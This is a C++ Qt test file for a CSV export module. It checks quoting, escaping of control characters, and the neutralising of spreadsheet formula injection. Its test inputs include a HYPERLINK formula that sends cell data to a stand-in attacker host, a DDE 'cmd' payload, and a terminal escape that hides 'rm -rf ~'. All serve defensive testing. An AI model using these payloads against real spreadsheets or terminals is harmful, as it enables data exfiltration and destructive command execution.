#include "table/celltext.h"
#include "table/devicetable.h"
#include "table/tableexport.h"

#include <QTest>

using namespace Qt::StringLiterals;

class TableExportTest : public QObject
{
    Q_OBJECT

private slots:
    void commaSeparated_data();
    void commaSeparated();
    void formulaSafe_data();
    void formulaSafe();
    void exportedCell_data();
    void exportedCell();
    void filledRowsCsv();
};

void TableExportTest::commaSeparated_data()
{
    QTest::addColumn<QList<QStringList>>("records");
    QTest::addColumn<QString>("text");

    QTest::newRow("no records") << QList<QStringList> {} << QString();
    QTest::newRow("plain fields, a CR LF after every record")
        << QList<QStringList> {{u"#"_s, u"IP Address"_s}, {u"1"_s, u"10.88.0.2"_s}}
        << u"#,IP Address\r\n1,10.88.0.2\r\n"_s;
    QTest::newRow("empty fields and blanks stand as they are")
        << QList<QStringList> {{u""_s, u" spaced "_s, u""_s}} << u", spaced ,\r\n"_s;
    QTest::newRow("a comma") << QList<QStringList> {{u"rack 2, left"_s, u"x"_s}}
                             << u"\"rack 2, left\",x\r\n"_s;
    QTest::newRow("double quotes doubled")
        << QList<QStringList> {{u"say \"hi\""_s, u"\""_s}} << u"\"say \"\"hi\"\"\",\"\"\"\"\r\n"_s;
    QTest::newRow("line breaks kept inside quotes")
        << QList<QStringList> {{u"one\ntwo"_s, u"three\rfour"_s, u"five\r\nsix"_s}}
        << u"\"one\ntwo\",\"three\rfour\",\"five\r\nsix\"\r\n"_s;
    QTest::newRow("a tab and other text need no quotes")
        << QList<QStringList> {{u"a\tb"_s, u"前台打印机 café…"_s, u"semi;colon"_s}}
        << u"a\tb,前台打印机 café…,semi;colon\r\n"_s;
}

void TableExportTest::commaSeparated()
{
    QFETCH(QList<QStringList>, records);
    QFETCH(QString, text);

    QCOMPARE(CommaSeparatedText(records), text);
}

void TableExportTest::formulaSafe_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("safe");

    QTest::newRow("=") << u"=HYPERLINK(\"http://attacker/?d=\"&B3&C3,\"Manual\")"_s
                       << u"'=HYPERLINK(\"http://attacker/?d=\"&B3&C3,\"Manual\")"_s;
    QTest::newRow("+") << u"+1+1"_s << u"'+1+1"_s;
    QTest::newRow("-") << u"-2+3"_s << u"'-2+3"_s;
    QTest::newRow("@") << u"@SUM(1+1)*cmd|' /C calc'!A0"_s << u"'@SUM(1+1)*cmd|' /C calc'!A0"_s;
    QTest::newRow("tab") << u"\t=1"_s << u"'\t=1"_s;
    QTest::newRow("carriage return") << u"\r=1"_s << u"'\r=1"_s;
    QTest::newRow("only further in") << u"a=1+2-3@4\t\r"_s << u"a=1+2-3@4\t\r"_s;
    QTest::newRow("blanks before") << u"  =1+1"_s << u"'  =1+1"_s;
    QTest::newRow("a no-break space before") << u"\u00A0+1"_s << u"'\u00A0+1"_s;
    QTest::newRow("an ideographic space and a tab before") << u"\u3000\t@A1"_s << u"'\u3000\t@A1"_s;
    QTest::newRow("blanks before plain text") << u"  1+1"_s << u"  1+1"_s;
    QTest::newRow("an apostrophe already") << u"'=1"_s << u"'=1"_s;
    QTest::newRow("a line feed") << u"\n=1"_s << u"\n=1"_s;
    QTest::newRow("empty") << QString() << QString();
}

void TableExportTest::formulaSafe()
{
    QFETCH(QString, text);
    QFETCH(QString, safe);

    QCOMPARE(FormulaSafe(text), safe);
}

void TableExportTest::exportedCell_data()
{
    QTest::addColumn<QString>("cellText");
    QTest::addColumn<QString>("csvText"); // ExportedCellText
    QTest::addColumn<QString>("line"); // ExportedCellLine

    QTest::newRow("plain") << u"Front desk"_s << u"Front desk"_s << u"Front desk"_s;
    QTest::newRow("the line feed before the next key")
        << u"345678900000\n"_s << u"345678900000"_s << u"345678900000"_s;
    QTest::newRow("CR LF and blanks before it") << u"1.2.3 \r\n"_s << u"1.2.3 "_s << u"1.2.3 "_s;
    QTest::newRow("line breaks at both ends") << u"\r\n\nvalue\n\r"_s << u"value"_s << u"value"_s;
    QTest::newRow("a line break inside stays, on one line a blank")
        << u"first line\r\nsecond\n"_s << u"first line\r\nsecond"_s << u"first line second"_s;
    QTest::newRow("only line breaks") << u"\n\r\n"_s << QString() << QString();
    QTest::newRow("a formula after the framing line break")
        << u"\n=1+1\n"_s << u"'=1+1"_s << u"'=1+1"_s;
    QTest::newRow("a formula behind a carriage return")
        << u"\r@SUM(A1)"_s << u"'@SUM(A1)"_s << u"'@SUM(A1)"_s;
    QTest::newRow("a tab in front: the apostrophe stays on one line too")
        << u"\t-1"_s << u"'\t-1"_s << u"' -1"_s;
    QTest::newRow("a formula only on the second line")
        << u"note\n=1"_s << u"note\n=1"_s << u"note =1"_s;
    // What would drive a terminal or a reader's program leaves as an escape; the tab and the
    // line breaks that CSV quotes stay in the file, and become blanks on one line.
    QTest::newRow("an escape sequence that ends a bracketed paste")
        << u"x\u001B[201~rm -rf ~\u0007"_s << u"x\\x1B[201~rm -rf ~\\x07"_s
        << u"x\\x1B[201~rm -rf ~\\x07"_s;
    QTest::newRow("NUL, DEL and a C1 control")
        << u"a\u0000b\u007Fc\u009Bd"_s << u"a\\x00b\\x7Fc\\u009Bd"_s << u"a\\x00b\\x7Fc\\u009Bd"_s;
    QTest::newRow("bidi override and zero width")
        << u"\u202Eevil\u200B"_s << u"\\u202Eevil\\u200B"_s << u"\\u202Eevil\\u200B"_s;
    QTest::newRow("a tab and a line break inside kept")
        << u"a\tb\nc"_s << u"a\tb\nc"_s << u"a b c"_s;
    QTest::newRow("a formula behind a no-break space")
        << u"\u00A0=1+1"_s << u"'\u00A0=1+1"_s << u"'\u00A0=1+1"_s;
    QTest::newRow("an escape in front is no formula")
        << u"\u001B=1"_s << u"\\x1B=1"_s << u"\\x1B=1"_s;
    QTest::newRow("a cut value keeps its ellipsis")
        << QString(1024, u'-') + u"…"_s << u"'"_s + QString(1024, u'-') + u"…"_s
        << u"'"_s + QString(1024, u'-') + u"…"_s;
}

void TableExportTest::exportedCell()
{
    QFETCH(QString, cellText);
    QFETCH(QString, csvText);
    QFETCH(QString, line);

    QCOMPARE(ExportedCellText(cellText), csvText);
    QCOMPARE(ExportedCellLine(cellText), line);
}

void TableExportTest::filledRowsCsv()
{
    DeviceTable table;
    QCOMPARE(FilledRowsCsv(table), QByteArray(",,,,,\r\n"));
    table.SetHeader();
    table.PlaceDevice(
        {u"00:1A:2B:3C:4D:5E\n"_s, u"1.2.3\n"_s, u"123456789012"_s, u"=HYPERLINK(\"http://x/\")"_s},
        u"10.88.0.2"_s);
    table.PlaceDevice({u"mac-b"_s, u"2.0"_s, u"B2"_s, u"two\nlines, \"quoted\""_s}, u"10.88.0.3"_s);
    table.EmptyForRescan();
    table.PlaceDevice({u"mac-c\r\n"_s, u"-1"_s, u""_s, u"after the rescan\n"_s}, u"10.88.0.4"_s);

    // The header without its blanks, then the filled rows only.
    QCOMPARE(FilledRowsCsv(table),
             u"#,IP Address,Serial Number,MAC Address,SW Version,Description\r\n"
             "1,10.88.0.4,,mac-c,'-1,after the rescan\r\n"_s.toUtf8());
    table.PlaceDevice(
        {u"00:1A:2B:3C:4D:5E\n"_s, u"1.2.3\n"_s, u"123456789012"_s, u"=HYPERLINK(\"http://x/\")"_s},
        u"10.88.0.2"_s);
    table.PlaceDevice({u"mac-b"_s, u"2.0"_s, u"B2"_s, u"two\nlines, \"quoted\""_s}, u"10.88.0.3"_s);
    QVERIFY(FilledRowsCsv(table).endsWith(
        u"2,10.88.0.2,1234-5678-9012,00:1A:2B:3C:4D:5E,1.2.3,\"'=HYPERLINK(\"\"http://x/\"\")\"\r\n"
        "3,10.88.0.3,B2,mac-b,2.0,\"two\nlines, \"\"quoted\"\"\"\r\n"_s.toUtf8()));

    // In the order a sorted view gives, free rows left out wherever they stand.
    table.EmptyForRescan();
    table.PlaceDevice({u"mac-x"_s, u"1.0"_s, u"X1"_s, u"first"_s}, u"10.88.0.5"_s);
    table.PlaceDevice({u"mac-y"_s, u"1.0"_s, u"Y2"_s, u"second\u0000"_s}, u"10.88.0.6"_s);
    QCOMPARE(FilledRowsCsv(table, {3, 2, 1}),
             u"#,IP Address,Serial Number,MAC Address,SW Version,Description\r\n"
             "2,10.88.0.6,Y2,mac-y,1.0,second\\x00\r\n"
             "1,10.88.0.5,X1,mac-x,1.0,first\r\n"_s.toUtf8());
}

QTEST_MAIN(TableExportTest)
#include "tst_tableexport.moc"
